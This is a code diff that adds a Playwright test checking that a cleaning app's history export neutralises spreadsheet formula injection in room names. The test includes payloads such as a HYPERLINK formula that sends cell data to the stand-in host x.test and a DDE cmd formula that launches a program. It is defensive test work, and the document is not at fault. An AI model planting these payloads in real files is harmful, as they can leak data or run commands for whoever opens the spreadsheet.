@@ -97,6 +97,38 @@ test.describe('history export', () => {
     expect(rows).toEqual(expected);
   });
 
+  test('a room name that a spreadsheet would run as a formula comes back as text, a quote in front', async ({
+    page,
+  }) => {
+    const names = [
+      '=HYPERLINK("http://x.test/?"&A2,"Kitchen")',
+      "=cmd|' /C calc'!A0",
+      '+1',
+      '-2+3',
+      '@SUM(A1:A9)',
+      '\tTab',
+      'Kitchen = 2',
+    ];
+    const rooms = names.map((name, i) => ({
+      id: i + 1,
+      name,
+      cleanlinessAt: '2024-03-01 09:00:00',
+    }));
+    const cleanings = names.map((_, i) => ({
+      roomId: i + 1,
+      startedAt: `2024-03-0${i + 1 > 4 ? 4 : i + 1} ${String(10 + i)}:00:00`,
+      cleaning: 600,
+    }));
+    await openAppWith(page, seedStatements(rooms, cleanings), '/tabs/history');
+    await expect(entries(page)).toHaveCount(names.length);
+
+    const { records } = await exportHistory(page);
+
+    expect(records.slice(1).map((record) => record[0])).toEqual(
+      names.map((name) => (name === 'Kitchen = 2' ? name : "'" + name)).reverse(),
+    );
+  });
+
   test('with no finished cleaning the export cannot be started', async ({ page }) => {
     await openAppWith(page, seedStatements(ROOMS, CLEANINGS.slice(30)), '/tabs/history');
     await expect(screen(page).locator('page-message')).toBeVisible();
